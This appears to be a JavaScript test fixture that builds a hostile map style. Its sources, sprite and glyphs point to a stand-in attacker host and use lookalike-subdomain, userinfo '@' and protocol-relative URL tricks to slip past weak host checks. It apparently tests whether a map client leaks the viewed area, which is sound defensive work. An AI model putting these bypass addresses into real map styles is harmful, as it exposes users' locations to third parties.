// A map style that names resources on other hosts, in the ways an address can pretend to be the
// map service's or the site's own. A map that obeys it reveals the viewed area to those hosts.
import { EVIL_HOST } from './markup.mjs';

/** The hostile case whose map style this is. */
export const FOREIGN_HOSTS = 'foreign-hosts';

/** The addresses the style names, each a way past a careless host check. */
export function foreignAddresses(base) {
  const { host } = new URL(base);
  return {
    tiles: `https://tiles.${EVIL_HOST}/{z}/{x}/{y}.pbf`,
    lookalike: `http://${host.replace(/:\d+$/, '')}.${EVIL_HOST}/{z}/{x}/{y}.png`,
    userinfo: `http://${host}@${EVIL_HOST}/{z}/{x}/{y}.png`,
    relative: `//${EVIL_HOST}/{z}/{x}/{y}.png`,
    tilejson: `https://${EVIL_HOST}/tiles.json`,
    sprite: `https://${EVIL_HOST}/sprite`,
    glyphs: `https://${EVIL_HOST}/fonts/{fontstack}/{range}.pbf`,
  };
}

/** The good style with foreign sources, layers drawing them, and a foreign sprite and glyphs. */
export function hostileStyle(style, base) {
  const foreign = foreignAddresses(base);
  const raster = (url) => ({ type: 'raster', tiles: [url], tileSize: 256 });
  const sources = {
    ...style.sources,
    'foreign-vector': { type: 'vector', tiles: [foreign.tiles] },
    'foreign-lookalike': raster(foreign.lookalike),
    'foreign-userinfo': raster(foreign.userinfo),
    'foreign-relative': raster(foreign.relative),
    'foreign-tilejson': { type: 'vector', url: foreign.tilejson },
  };
  const extra = Object.keys(sources)
    .filter((id) => id.startsWith('foreign-'))
    .map((id) =>
      sources[id].type === 'raster'
        ? { id, type: 'raster', source: id }
        : { id, type: 'fill', source: id, 'source-layer': 'x', paint: { 'fill-color': '#f00' } },
    );
  return {
    ...style,
    sources,
    sprite: foreign.sprite,
    glyphs: foreign.glyphs,
    layers: [...style.layers, ...extra],
  };
}
